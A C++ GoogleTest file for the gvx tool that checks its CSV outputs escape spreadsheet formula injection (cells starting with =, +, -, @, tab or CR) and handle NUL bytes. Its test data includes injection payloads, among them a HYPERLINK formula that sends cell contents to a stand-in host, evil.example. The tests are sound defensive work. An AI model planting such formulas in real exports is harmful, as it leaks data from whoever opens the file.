// The CSV gvx writes: a text a spreadsheet would run as a formula stays a
// text, a number stays a number, and no byte of a cell ends the output early.
#include <gtest/gtest.h>
#include <stdlib.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "cli/Csv.h"
#include "support/RunProgram.h"
#include "support/TestFiles.h"

namespace fs = std::filesystem;
using gvx::cli::CsvField;
using gvxtest::FileText;
using gvxtest::ShellQuote;

TEST(CsvField, FormulasStayTextsNumbersStayNumbers) {
  const struct {
    std::string texte, fichier, terminal;
  } cas[] = {
      {"plain.gvx", "plain.gvx", "plain.gvx"},
      {"=1+1", "\"'=1+1\"", "\"'=1+1\""},
      {"+A1", "\"'+A1\"", "\"'+A1\""},
      {"-A1", "\"'-A1\"", "\"'-A1\""},
      {"@SUM(A1)", "\"'@SUM(A1)\"", "\"'@SUM(A1)\""},
      {"\tx", "\"'\tx\"", "\\x09x"},
      {"\rx", "\"'\rx\"", "\\x0Dx"},
      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\"",
       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
      // Numbers as gvx writes them, in either decimal separator, stay numbers.
      {"-41.4424493554327", "-41.4424493554327", "-41.4424493554327"},
      {"-1,5", "\"-1,5\"", "\"-1,5\""},
      {"-2e-05", "-2e-05", "-2e-05"},
      {"-", "\"'-\"", "\"'-\""},
      {"-1.", "\"'-1.\"", "\"'-1.\""},
      {"+1", "\"'+1\"", "\"'+1\""},
      // A formula sign further in is harmless.
      {"a=1", "a=1", "a=1"},
      // A NUL is a character: U+FFFD in a file, \x00 on a terminal.
      {std::string("Fa\0rm", 5), "Fa\xEF\xBF\xBDrm", "Fa\\x00rm"},
      {std::string("\0=1", 3), "\xEF\xBF\xBD=1", "\\x00=1"},
      {"a\nb", "\"a\nb\"", "a\\x0Ab"},
      {"bad\xFF", "bad\xEF\xBF\xBD", "bad\xEF\xBF\xBD"},
  };
  for (const auto& c : cas) {
    EXPECT_EQ(CsvField(c.texte, false), c.fichier) << c.texte;
    EXPECT_EQ(CsvField(c.texte, true), c.terminal) << c.texte;
  }
}

namespace {

using gvxtest::Variable;

}  // namespace

// Records and table cells whose text starts with a formula sign, through the
// four CSV outputs, read back by Python's CSV reader: each such text is the
// text with a leading apostrophe; numbers (a negative margin among them) are
// unchanged; a NUL in a cell loses no row.
TEST(CsvOutputs, FormulaSignsAndNulAcrossEveryCsv) {
  const std::string bin = Variable("GVX_BIN").string();
  const fs::path exemples = Variable("GVX_EXAMPLES");
  if (bin.empty() || !fs::exists(bin)) GTEST_SKIP() << "gvx binary not found (GVX_BIN)";
  if (!fs::exists("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
  std::string modele = (fs::temp_directory_path() / "gvx-csv-XXXXXX").string();
  const fs::path racine = ::mkdtemp(modele.data());
  const std::vector<std::string> noms = {"=1+1.gvx", "+A1.gvx", "-A1.gvx", "@A1.gvx", "\tA1.gvx", "\rA1.gvx"};
  for (const std::string& n : noms) fs::copy_file(exemples / "quarry_blast_1024hz.gvx", racine / n);
  std::ofstream(racine / "blasts.csv", std::ios::binary)
      << "file,distance_m,charge_kg,ppv_mm_s,location,date\n"
      << "=1+1.gvx,220,45,,@SUM(A1),2021-03-01\n"
      << ",120,30,11.2," << std::string("Fa\0rm", 5) << ",2021-03-02\n"
      << ",200,30,5.1,=1+1,2021-03-03\n"
      << ",300,30,2.1,-A1,2021-03-04\n";

  // Each output as rows of cells, as a CSV reader gives them.
  auto lit = [&](const std::string& args) {
    const std::string cmd = "cd " + ShellQuote(racine.string()) + " && LC_ALL=C " + ShellQuote(bin) + " " + args +
                            " >.csv 2>.err; /usr/bin/python3 -c 'import csv,json,sys; "
                            "print(json.dumps(list(csv.reader(open(sys.argv[1], newline=\"\")))))' .csv >.json";
    std::system(cmd.c_str());
    return nlohmann::json::parse(FileText(racine / ".json"));
  };
  std::string fichiers;
  for (const std::string& n : noms) fichiers += " " + ShellQuote(n);

  const struct {
    const char* nom;
    std::string args;
    size_t colonne;  // the file's column
  } sorties[] = {
      {"list", "list .", 0},
      {"check --csv", "check -j 2 --standard din4150-3-line3 --csv --" + fichiers, 0},
      {"analyse --vf", "analyse -j 2 --vf --" + fichiers, 0},
  };
  for (const auto& s : sorties) {
    SCOPED_TRACE(s.nom);
    const auto lignes = lit(s.args);
    ASSERT_GT(lignes.size(), 1u);
    std::map<std::string, int> vus;
    for (size_t r = 1; r < lignes.size(); ++r) {
      const std::string cellule = lignes[r][s.colonne];
      ASSERT_FALSE(cellule.empty());
      EXPECT_EQ(cellule[0], '\'') << cellule;
      ++vus[cellule.substr(1)];
      // Every other cell of the row: no formula sign first, unless a number.
      for (size_t c = 0; c < lignes[r].size(); ++c) {
        const std::string v = lignes[r][c];
        if (c == s.colonne || v.empty() || std::string("=+-@\t\r").find(v[0]) == std::string::npos) continue;
        EXPECT_NO_THROW((void)std::stod(v)) << v;
      }
    }
    EXPECT_EQ(vus.size(), noms.size());
    for (const std::string& n : noms) EXPECT_GT(vus[n], 0) << n;
    if (std::string(s.nom) == "check --csv") { EXPECT_EQ(lignes[1][11].get<std::string>().rfind("-41.44", 0), 0u); }
  }

  const auto lignes = lit("sitelaw blasts.csv --csv");
  ASSERT_EQ(lignes.size(), 5u);
  const std::vector<std::string> fichier = {"'=1+1.gvx", "", "", ""},
                                 lieu = {"'@SUM(A1)", "Fa\xEF\xBF\xBDrm", "'=1+1", "'-A1"};
  for (size_t r = 1; r < lignes.size(); ++r) {
    EXPECT_EQ(lignes[r][1], fichier[r - 1]);
    EXPECT_EQ(lignes[r][2], lieu[r - 1]);
    EXPECT_EQ(lignes[r][3], "2021-03-0" + std::to_string(r));
  }
  fs::remove_all(racine);
}
